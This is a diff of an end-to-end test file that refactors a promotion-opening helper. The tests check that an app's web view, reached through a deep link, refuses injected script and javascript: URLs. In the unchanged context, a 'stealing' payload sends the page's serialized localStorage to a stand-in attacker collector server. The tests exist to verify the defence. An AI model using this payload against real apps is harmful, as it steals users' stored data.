@@ -12,6 +12,7 @@ import {
   waitForTabs,
 } from './harness';
 import { app, test } from './support/fixtures';
+import { openPromotion } from './support/screen';
 import { requests } from './support/requests';
 
 // A server of another origin that records what reaches it, as an attacker's would.
@@ -34,18 +35,8 @@ const stealing = () =>
   `window.top.__ran = true;` +
   `fetch('${collectorUrl}/steal?d=' + encodeURIComponent(JSON.stringify(window.top.localStorage)));`;
 
-/** Caches a launch promotion addressing `url`, restarts and taps the promotion. */
-async function openPromotion(page: Page, url: string) {
-  await page.evaluate((address) => {
-    const promotion = { images: [{ url: '/web/promotion.png' }], url: address, title: '春季活动' };
-    localStorage.setItem(
-      'appAdSettings',
-      JSON.stringify({ launch: { enabled: true, adMode: 'self', promotion } }),
-    );
-  }, url);
-  await page.reload();
-  await page.getByText('点击查看详情或跳转第三方应用').click();
-}
+/** Opens a route with params the way the launch promotion "春季活动" does. */
+const promote = (page: Page, url: string) => openPromotion(page, url, '春季活动');
 
 test('an outside address opening the general web page runs no script of its own', async () => {
   // Signed in by hand: what the page sends away is watched from its first request on, before
@@ -63,7 +54,7 @@ test('an outside address opening the general web page runs no script of its own'
 
   // The page loads, the script given with it does not run.
   const pageUrl = `${app.standIn.url}/web/promotion`;
-  await openPromotion(
+  await promote(
     page,
     `app://GeneralWebView?url=${encodeURIComponent(pageUrl)}&title=${encodeURIComponent('活动')}` +
       `&injectedJavaScript=${encodeURIComponent(stealing())}`,
@@ -72,7 +63,7 @@ test('an outside address opening the general web page runs no script of its own'
   await page.getByText('活动', { exact: true }).first().waitFor();
 
   // A script address as the page: nothing loads and nothing runs.
-  await openPromotion(
+  await promote(
     page,
     `app://GeneralWebView?title=${encodeURIComponent('脚本')}&url=${encodeURIComponent(
       `javascript:${stealing()}`,
